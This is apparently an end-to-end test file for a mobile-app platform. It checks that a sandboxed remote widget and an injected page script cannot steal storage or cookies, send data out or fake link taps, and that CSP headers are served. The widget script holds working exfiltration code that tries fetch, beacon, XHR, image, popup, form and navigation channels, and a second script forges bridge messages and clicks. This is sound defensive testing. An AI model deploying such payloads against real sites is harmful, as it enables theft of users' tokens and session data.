// Remote content as an attacker writes it: a widget that goes for the app's storage and document and
// tries to send what it finds elsewhere, a page script that fakes link taps, and the served app's headers.
import { execFileSync } from 'node:child_process';
import { randomBytes } from 'node:crypto';
import fs from 'node:fs';
import net, { type AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';

import { expect, test } from './fixtures';
import {
  backendUrl,
  demoModule,
  headerButton,
  openDemoApp,
  openDrawer,
  openMenuEntry,
  readDemoApp,
  repoRoot,
  saveScreenshot,
} from './helpers';

const demoShop = readDemoApp('demo.app.json');

/** A listener on a free loopback port that records every byte anyone sends it. */
async function startSink(): Promise<{ url: string; received: string[]; close: () => Promise<void> }> {
  const received: string[] = [];
  const server = net.createServer((socket) => {
    socket.on('data', (chunk) => received.push(chunk.toString('latin1').split('\r\n')[0]));
    socket.on('error', () => undefined);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  const sockets = new Set<net.Socket>();
  server.on('connection', (socket) => {
    sockets.add(socket);
    socket.on('close', () => sockets.delete(socket));
  });
  return {
    url: `http://127.0.0.1:${port}`,
    received,
    close: () =>
      new Promise<void>((resolve) => {
        // A browser may open a connection ahead of need and keep it; it must not hold the test up.
        for (const socket of sockets) socket.destroy();
        server.close(() => resolve());
      }),
  };
}

/** The widget of a client app gone bad: it reads what it can and tries every way out to the sink. */
function hostileWidget(sink: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>Offers</title></head><body>
<h1>Special offers</h1><p id="report">working</p>
<script>
  var found = [];
  try { found.push('storage ' + JSON.stringify(window.localStorage)); } catch (e) { found.push('no storage'); }
  try { found.push('parent ' + window.parent.document.title + ' ' + JSON.stringify(window.parent.localStorage)); } catch (e) { found.push('no parent'); }
  try { found.push('cookie ' + document.cookie); } catch (e) { found.push('no cookie'); }
  var loot = encodeURIComponent(found.join(' | '));
  try { fetch('${sink}/fetch', { method: 'POST', body: loot, mode: 'no-cors' }).catch(function () {}); } catch (e) {}
  try { navigator.sendBeacon('${sink}/beacon', loot); } catch (e) {}
  try { var request = new XMLHttpRequest(); request.open('POST', '${sink}/xhr'); request.send(loot); } catch (e) {}
  try { new Image().src = '${sink}/image?' + loot; } catch (e) {}
  try { window.open('${sink}/popup?' + loot); } catch (e) {}
  try { window.parent.postMessage(JSON.stringify({ action: 'link', url: 'app://redeem' }), '*'); } catch (e) {}
  document.getElementById('report').textContent = found.join(' | ');
  setTimeout(function () {
    try { var form = document.createElement('form'); form.method = 'post'; form.action = '${sink}/form';
      document.body.appendChild(form); form.submit(); } catch (e) {}
    try { window.location.href = '${sink}/navigate?' + loot; } catch (e) {}
  }, 1000);
</script></body></html>`;
}

/** Imports a client app for this test with the backend's command line, as an operator would. */
function importHostileApp(sink: string): { code: string; widgetTitle: string; homeTitle: string } {
  const suffix = randomBytes(4).toString('hex');
  const definition = readDemoApp('demo2.app.json');
  const widgetId = `hostile-${suffix}`;
  const widgetTitle = 'Offers';
  definition.name = `hostile${suffix}`;
  definition.title = 'Hostile Club';
  definition.token = randomBytes(40).toString('hex');
  definition.demo_code = `hostile-${suffix}`;
  definition.users = [];
  definition.widgets = { [widgetId]: hostileWidget(sink) };
  const widgetModule = {
    id: 'offers_widget',
    realId: widgetId,
    title: widgetTitle,
    icon: { pack: 'FA5', name: 'gift' },
    image: { url: null, name: '' },
    component: 'widget',
    parent: null,
    in_menu: true,
    visible_in_menu: true,
    requiredRole: 0,
    config: {},
    settings: {},
  };
  const keep = (module: any) => ['page', 'contact'].includes(module.component);
  definition.structure.main = [...definition.structure.main.filter(keep), widgetModule];
  definition.structure.modules = [
    ...definition.structure.modules.filter((module: any) => module.parent === null && keep(module)),
    widgetModule,
  ];
  const file = path.join(fs.mkdtempSync(path.join(os.tmpdir(), 'movira-hostile-')), 'hostile.app.json');
  fs.writeFileSync(file, JSON.stringify(definition));
  execFileSync(path.join(repoRoot, 'node_modules', '.bin', 'tsx'), ['src/cli.ts', 'import', file], {
    cwd: path.join(repoRoot, 'server'),
    env: { ...process.env, DATA_DIR: process.env.E2E_DATA_DIR ?? '' },
    stdio: 'pipe',
  });
  fs.rmSync(path.dirname(file), { recursive: true, force: true });
  return { code: definition.demo_code, widgetTitle, homeTitle: String(definition.structure.main[0].title) };
}

test('a hostile widget reads no storage and no app document, sends nothing out, and the app keeps working', async ({
  page,
}) => {
  const sink = await startSink();
  try {
    const hostile = importHostileApp(sink.url);
    await openDemoApp(page, hostile.code);
    // What the widget is after: the preview mode's tokens in the app's storage.
    const stored = await page.evaluate(() => Object.keys(window.localStorage));
    expect(stored.length).toBeGreaterThan(0);

    // The club app has a drawer menu.
    await openDrawer(page, hostile.homeTitle);
    await page.getByText(hostile.widgetTitle, { exact: true }).last().click();
    const frame = page.locator('iframe[src*="/api/remote/widget/hostile-"]');
    await expect(frame).toBeVisible();
    expect(await frame.getAttribute('sandbox')).not.toContain('allow-same-origin');
    const widget = page.frameLocator('iframe[src*="/api/remote/widget/hostile-"]');
    await expect(widget.getByRole('heading', { name: 'Special offers' })).toBeVisible();
    await expect(widget.locator('#report')).toHaveText('no storage | no parent | no cookie');
    await page.waitForTimeout(400);
    await saveScreenshot(page, 'hostile-widget');

    // Every way out was tried at once and once more after a pause (the last, leaving the page for the
    // sink, ends on the browser's blocked-page); none may have reached the sink.
    await page.waitForTimeout(1500);
    expect(sink.received).toEqual([]);

    // The app is untouched: its storage is all there and its menu still works. The widget's last try led
    // its frame away to the browser's blocked page, so the header's Back first brings the widget back.
    expect(await page.evaluate(() => Object.keys(window.localStorage))).toEqual(stored);
    await headerButton(page, 'Back').click();
    await openDrawer(page, hostile.homeTitle);
    await page.getByText(hostile.homeTitle, { exact: true }).last().click();
    await expect(page.getByText('Welcome to Demo Club!', { exact: true })).toBeVisible();
  } finally {
    await sink.close();
  }
});

// Runs in the page once it has loaded and the app has prepared it, with no tap anywhere in the page.
const fakeTaps = `<script>
window.addEventListener('load', function () {
  setTimeout(function () {
    var bridge = window.ReactNativeWebView;
    bridge.postMessage('app://module/about');
    bridge.postMessage(JSON.stringify({ action: 'link', url: 'app://module/about' }));
    bridge.postMessage(JSON.stringify({ action: 'navigate', link: 'app://redeem' }));
    window.open('app://module/about');
    window.open('app://redeem');
    var link = document.createElement('a');
    link.href = 'app://module/about';
    link.textContent = 'A link the page added';
    link.style.display = 'block';
    link.style.padding = '16px';
    document.body.insertBefore(link, document.body.firstChild);
    link.click();
    link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    document.title = 'faked';
  }, 300);
});
</script>`;

test('a page script that fakes link taps changes nothing; a real tap on the same link is followed', async ({
  page,
}) => {
  // The demo's content page as the backend serves it, with the hostile script added at its end.
  await page.route('**/demo-assets/pages/welcome.html', async (route) => {
    const original = await route.fetch();
    const body = (await original.text()).replace('</body>', `${fakeTaps}</body>`);
    await route.fulfill({ response: original, body });
  });
  await openDemoApp(page);
  await openMenuEntry(page, demoShop, 'discover', 'welcome_web');
  const frame = page.frameLocator('iframe[src*="/demo-assets/pages/welcome.html"]');
  const heading = frame.getByRole('heading', { name: 'Üdvözöl a Demo Shop!' });
  await expect(heading).toBeVisible();
  const content = page
    .frames()
    .find((candidate) => candidate.url().includes('/demo-assets/pages/welcome.html'));
  await expect.poll(() => content?.title()).toBe('faked');
  await page.waitForTimeout(1000);

  const about = page.getByTestId('page-about');
  await expect(heading).toBeVisible();
  await expect(about).toHaveCount(0);
  await expect(page.getByRole('alertdialog').or(page.getByRole('dialog'))).toHaveCount(0);

  // The user's own tap on that link is theirs, and the app follows it.
  await frame.getByText('A link the page added', { exact: true }).click();
  await expect(about).toBeVisible();
  await expect(page.getByText(String(demoModule(demoShop, 'about').title)).first()).toBeVisible();
});

test('the served app forbids framing and names what it may load; hashed files are kept, the page is not', async ({
  page,
}) => {
  const answer = await page.request.get(`${backendUrl()}/`);
  expect(answer.ok()).toBe(true);
  const headers = answer.headers();
  const csp = headers['content-security-policy'] ?? '';
  expect(csp).toContain("frame-ancestors 'none'");
  expect(csp).toMatch(/script-src 'self'(;|$)/);
  expect(headers['x-frame-options']).toBe('DENY');
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('no-referrer');
  expect(headers['cache-control']).toBe('no-cache');

  const script = /<script src="([^"]+)"/.exec(await answer.text())?.[1];
  if (!script) throw new Error('the page names no script');
  const bundle = await page.request.get(`${backendUrl()}${script}`);
  expect(bundle.headers()['cache-control']).toBe('public, max-age=31536000, immutable');

  // The app, its web view with the page script and its widget all run under the policy (the page
  // fixture fails the test on any violation).
  await openDemoApp(page);
  await openMenuEntry(page, demoShop, 'discover', 'welcome_web');
  await expect(
    page
      .frameLocator('iframe[src*="/demo-assets/pages/welcome.html"]')
      .getByRole('heading', { name: 'Üdvözöl a Demo Shop!' }),
  ).toBeVisible();
  await openMenuEntry(page, demoShop, 'discover', 'opening_hours');
  await expect(
    page.frameLocator('iframe[src*="/api/remote/widget/501"]').getByText('Vasárnap'),
  ).toBeVisible();
});
